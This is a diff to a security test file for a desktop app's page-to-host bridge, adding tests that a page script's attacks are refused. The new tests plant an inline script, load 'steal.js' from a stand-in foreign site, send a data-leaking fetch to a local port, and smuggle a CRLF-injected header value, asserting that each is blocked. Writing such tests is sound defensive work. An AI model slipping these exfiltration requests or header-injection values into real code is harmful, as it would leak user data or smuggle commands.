@@ -1,10 +1,17 @@
 // Attacks a page script can make on the real program, each refused with nothing changed on
-// disk: SQL that reaches other files or native pointers, links in the data folder, capturing
-// the invoke key, moving the window to a foreign site, and arguments nested deep enough to
-// exhaust a stack.
+// disk: SQL that reaches other files or native pointers, links in the data folder, script and
+// requests the page's content-security policy does not allow, a header that would move the
+// bridge to its slow channel, capturing the invoke key, moving the window to a foreign site,
+// and arguments nested deep enough to exhaust a stack.
 import { after, before, describe, it } from "node:test";
 import assert from "node:assert/strict";
-import { existsSync, readFileSync, symlinkSync, writeFileSync } from "node:fs";
+import {
+  existsSync,
+  readFileSync,
+  statSync,
+  symlinkSync,
+  writeFileSync,
+} from "node:fs";
 import path from "node:path";
 import { startDriver, waitFor, withApp } from "./harness.mjs";
 
@@ -241,6 +248,92 @@ describe("a page script attacking the host", () => {
         await app.call("HostPaths.join", { paths: ["x", "y"] }),
         { ok: true, value: "x/y" },
       );
+    });
+  });
+
+  it("is held by the page's content-security policy to what the app loads", async () => {
+    await withApp(driver, {}, async (app) => {
+      const r = await app.page(
+        `
+        const policy = (await fetch(location.origin + "/index.html")).headers.get("Content-Security-Policy");
+        const violations = [];
+        document.addEventListener("securitypolicyviolation", (e) =>
+          violations.push(e.effectiveDirective.replace(/-elem$/, "") + " " + (e.blockedURI || "inline")));
+        const settled = (attempt) => attempt.then(() => "loaded", () => "failed");
+        const image = (src) => new Promise((resolve) => {
+          const img = new Image();
+          img.onload = img.onerror = resolve;
+          img.src = src;
+        });
+        // What the app itself loads: its backend and the configured map tiles (the tile may
+        // fail to arrive here, unreachable; it must not be refused).
+        if (args[0]) await settled(fetch(args[0] + "/auth/v1/health"));
+        await image("https://tile.openstreetmap.org/0/0/0.png");
+        // A script planted in the page's markup, one of another site, a request that would
+        // carry data off to a site the app does not use, and an image of such a site.
+        const inline = document.createElement("script");
+        inline.textContent = "window.__plantedInline = true;";
+        document.head.appendChild(inline);
+        const foreign = document.createElement("script");
+        foreign.src = "https://scripts.example/steal.js";
+        const foreignScript = new Promise((resolve) => { foreign.onload = foreign.onerror = resolve; });
+        document.head.appendChild(foreign);
+        await foreignScript;
+        const leak = await settled(fetch("http://127.0.0.1:9/leak?k=1"));
+        await image("https://images.example/pixel.png");
+        // Violations are reported in order, so once the last refusal is in, every one is.
+        while (!violations.some((v) => v.includes("images.example")))
+          await new Promise((resolve) => setTimeout(resolve, 20));
+        return { policy, planted: window.__plantedInline === true, leak, violations };`,
+        process.env.QUELVAR_BACKEND_URL,
+      );
+      assert.ok(r.ok, r.error);
+      const { policy, planted, leak, violations } = r.value;
+      assert.match(
+        policy,
+        /(^|; )script-src 'self' 'unsafe-eval' 'sha256-[^']+'(;|$)/,
+      );
+      assert.match(policy, /(^|; )object-src 'none'(;|$)/);
+      assert.equal(planted, false);
+      assert.equal(leak, "failed");
+      assert.deepEqual(
+        violations.map((v) => v.replace(/^(\S+ \w+:\/\/[^/]+).*$/, "$1")),
+        [
+          "script-src inline",
+          "script-src https://scripts.example",
+          "connect-src http://127.0.0.1:9",
+          "img-src https://images.example",
+        ],
+      );
+    });
+  });
+
+  it("refuses a host call whose header holds a line break, keeping the fast channel", async () => {
+    await withApp(driver, {}, async (app) => {
+      const file = path.join(app.dirs.data, "big.bin");
+      const r = await app.page(
+        `
+        // Calls handed to the slow message channel pass the page's document as this event.
+        let relayed = 0;
+        document.addEventListener("quelvar-host-call", () => relayed++, true);
+        const write = (options) => bridge.invokeHost("HostFiles.write_file",
+          new Uint8Array(8 * 1024 * 1024).fill(7), { headers: { path: encodeURIComponent(args[0]), ...options } });
+        const refused = [];
+        for (const options of [{ options: "{}\\n" }, { options: "{}\\r\\nX-Planted: 1" }, { "bad name": "x" }])
+          refused.push(await write(options).then(() => "ran", (e) => String(e)));
+        await write({});
+        return { refused, relayed };`,
+        file,
+      );
+      assert.ok(r.ok, r.error);
+      assert.deepEqual(r.value.refused, [
+        "Refused HostFiles.write_file: header options holds a line break",
+        "Refused HostFiles.write_file: header options holds a line break",
+        'Refused HostFiles.write_file: header name "bad name" is not valid',
+      ]);
+      // Every call went to the scheme endpoint: none fell back to the message channel.
+      assert.equal(r.value.relayed, 0);
+      assert.equal(statSync(file).size, 8 * 1024 * 1024);
     });
   });
 
